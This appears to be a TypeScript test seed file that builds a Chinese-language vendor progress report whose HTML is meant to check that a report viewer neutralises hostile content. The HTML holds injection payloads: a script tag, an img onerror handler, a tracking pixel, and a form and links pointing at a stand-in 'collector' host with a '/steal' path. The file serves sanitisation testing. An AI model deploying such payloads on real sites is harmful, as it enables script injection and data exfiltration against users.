// Reports of the seed that test the viewer: one whose HTML tries to run, load and post.
import type { ReportRow } from './store';

/** HTML that must do nothing in the viewer: a script, an image with onerror, a form to elsewhere. */
export const HOSTILE_REPORT_HTML = [
  '<h1>供应商评估 进度报告</h1>',
  '<p>本期供应商交付按计划推进。</p>',
  '<script>alert("脚本已执行");parent.postMessage("ran","*");</script>',
  '<img src="x" onerror="alert(\'图片脚本已执行\')" alt="坏图片">',
  '<img src="https://tracker.example.com/pixel.png" alt="外站图片">',
  '<form action="https://collector.example.com/steal" method="post">',
  '<input name="q" value="机密"><button type="submit">提交</button></form>',
  '<a href="https://collector.example.com/" target="_top">外站链接</a>',
  '<a href="https://collector.example.com/page">站外页面</a>',
].join('');

export function seedReports(userId: string): ReportRow[] {
  return [
    {
      userId,
      rec: {
        docId: 'r-1004',
        pid: 'p-1003',
        pjname: '供应商评估',
        type: 4,
        content: '# 供应商评估 进度报告\n\n本期供应商交付按计划推进。',
        htmlContent: HOSTILE_REPORT_HTML,
        wordFileUrl: null,
        outline: null,
        startTime: '',
        endTime: '',
        createTime: '2025-05-21 09:30:00',
        updateTime: '2025-05-21 09:31:00',
        style: '详细',
        status: 1,
      },
    },
  ];
}
